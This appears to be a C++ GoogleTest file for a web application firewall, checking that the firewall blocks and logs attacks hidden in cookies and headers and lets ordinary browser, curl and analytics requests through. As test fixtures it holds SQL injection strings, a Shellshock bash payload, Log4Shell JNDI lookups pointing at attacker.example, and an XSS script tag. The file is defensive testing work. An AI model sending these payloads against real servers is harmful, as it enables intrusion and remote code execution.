// The places of a request beside its target, end to end: the real program,
// with the shipped rules at the Normal level, in front of a real origin.
// What attacks send in cookies and headers is refused and logged with its
// place; what browsers, curl and web analytics send passes untouched.
#include <gtest/gtest.h>

#include <memory>
#include <string>
#include <vector>

#include "tests/support/origin.h"
#include "tests/support/process.h"
#include "tests/support/shipped_filters.h"

namespace bastivo::test {
namespace {

// The Normal level of the console's security levels.
const std::vector<int> kNormal = {1, 2, 5, 6};

class PlacesTest : public ::testing::Test {
 protected:
  void SetUp() override {
    origin_ = std::make_unique<Origin>();
    FirewallOptions options;
    options.backend_port = origin_->port();
    options.static_filters = shipped_filters(kNormal);
    firewall_ = std::make_unique<Firewall>(std::move(options));
    ASSERT_TRUE(firewall_->start());
  }

  // A GET of target with the header lines given, on a connection of its own.
  HttpResponse get(const std::string& target, const std::string& lines) {
    RawClient client(firewall_->port());
    EXPECT_TRUE(client.send_all("GET " + target + " HTTP/1.1\r\nHost: shop.example\r\n" + lines + "\r\n"));
    return client.read_response();
  }

  std::unique_ptr<Origin> origin_;
  std::unique_ptr<Firewall> firewall_;
};

struct HeadCase {
  const char* label;
  const char* lines;   // header lines, each ended by CR LF
  const char* logged;  // the attack log's reason with its place, or null: passes
};

const HeadCase kHeadCases[] = {
    // Attacks where attackers put them.
    {"sql in a session cookie", "Cookie: _ga=GA1.2.1; sid=1%27%20union%20select%20password%20from%20users--\r\n",
     "BASIC:sqli_union_select cookie:sid"},
    {"sql in a second cookie line", "Cookie: theme=dark\r\nCookie: cart=1' union select 1,2--\r\n",
     "BASIC:sqli_union_select cookie:cart"},
    {"sql in the referer", "Referer: https://shop.example/?id=1' union select null,version()--\r\n",
     "BASIC:sqli_union_select header:Referer"},
    {"a shell function in the agent", "User-Agent: () { :; }; /bin/bash -c 'cat /etc/hosts'\r\n",
     "BASIC:cmd_separator_command header:User-Agent"},
    {"a lookup expression in the agent", "User-Agent: ${jndi:ldap://attacker.example/a}\r\n",
     "BASIC:log4j_jndi_lookup header:User-Agent"},
    {"a lookup expression in any header", "X-Api-Version: ${jndi:ldap://attacker.example/a}\r\n",
     "BASIC:log4j_jndi_lookup header:X-Api-Version"},
    // What browsers, curl and analytics send.
    {"a desktop browser",
     "User-Agent: Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 (KHTML, like Gecko) "
     "Chrome/120.0.0.0 Safari/537.36\r\nAccept: text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8\r\n"
     "Accept-Language: en-GB,en;q=0.9\r\nReferer: https://www.google.com/\r\n",
     nullptr},
    {"a phone browser",
     "User-Agent: Mozilla/5.0 (iPhone; CPU iPhone OS 17_1 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) "
     "Version/17.1 Mobile/15E148 Safari/604.1\r\n",
     nullptr},
    {"firefox", "User-Agent: Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0\r\n", nullptr},
    {"curl", "User-Agent: curl/7.88.1\r\nAccept: */*\r\n", nullptr},
    {"analytics and session cookies",
     "Cookie: _ga=GA1.2.1234567890.1700000000; _gid=GA1.2.987654321.1700000000; _fbp=fb.1.1700000000000.123456; "
     "PHPSESSID=9s8d7f6g5h4j3k2l1; cart=%7B%22items%22%3A%5B1%2C2%5D%7D; consent=necessary,analytics\r\n",
     nullptr},
    {"a referer with a search", "Referer: https://www.bing.com/search?q=o%27brien+union+jacks&form=QBLH\r\n", nullptr},
};

TEST_F(PlacesTest, CookiesAndHeadersAreCheckedAndOrdinaryOnesPass) {
  std::size_t passed = 0;
  for (const HeadCase& c : kHeadCases) {
    SCOPED_TRACE(c.label);
    const HttpResponse response = get("/catalogue/shoes", c.lines);
    if (c.logged == nullptr) {
      EXPECT_EQ(response.status, 200) << firewall_->attack_log();
      ++passed;
      continue;
    }
    EXPECT_EQ(response.status, 403);
    EXPECT_TRUE(firewall_->wait_for_attack_log(std::string("\"GET /catalogue/shoes HTTP/1.1 \" 403 ") + c.logged +
                                               "\n"))
        << firewall_->attack_log();
  }
  // Only the ordinary requests reached the origin, each with its lines.
  const std::vector<OriginRequest> served = origin_->requests();
  ASSERT_EQ(served.size(), passed);
  EXPECT_EQ(served.front().header("User-Agent").substr(0, 11), "Mozilla/5.0");
}

// The lines beyond those the parser keeps a slot for are read too: an
// attack after many ordinary headers is refused as one among the first.
TEST_F(PlacesTest, AHeaderFarDownTheHeadIsReadToo) {
  std::string lines;
  for (int i = 0; i < 80; ++i) lines += "X-Filler-" + std::to_string(i) + ": ok\r\n";
  EXPECT_EQ(get("/", lines + "Cookie: sid=1' union select 1--\r\n").status, 403);
  EXPECT_TRUE(firewall_->wait_for_attack_log("403 BASIC:sqli_union_select cookie:sid\n")) << firewall_->attack_log();
  EXPECT_EQ(get("/", lines + "X-Late: ${jndi:dns://attacker.example}\r\n").status, 403);
  EXPECT_TRUE(firewall_->wait_for_attack_log("403 BASIC:log4j_jndi_lookup header:X-Late\n")) << firewall_->attack_log();
  EXPECT_EQ(get("/", lines).status, 200);
  EXPECT_EQ(origin_->requests_served(), 1u);
}

// curl, as a site's users and monitors run it, with its own agent and a
// cookie jar's cookies.
TEST_F(PlacesTest, CurlPassesWithItsAgentAndCookies) {
  const std::string url = "http://127.0.0.1:" + std::to_string(firewall_->port()) + "/account?tab=orders";
  const CommandResult ok = run_command({"curl", "-sS", "-o", "/dev/null", "-w", "%{http_code}", "-b",
                                        "sessionid=abc123; _ga=GA1.2.3.4; lang=en-GB", url});
  EXPECT_EQ(ok.out, "200") << ok.err;
  const CommandResult refused = run_command(
      {"curl", "-sS", "-o", "/dev/null", "-w", "%{http_code}", "-A", "Mozilla/5.0 <script>alert(1)</script>", url});
  EXPECT_EQ(refused.out, "403") << refused.err;
  EXPECT_TRUE(firewall_->wait_for_attack_log(" header:User-Agent\n")) << firewall_->attack_log();
  EXPECT_EQ(origin_->requests_served(), 1u);
}

}  // namespace
}  // namespace bastivo::test
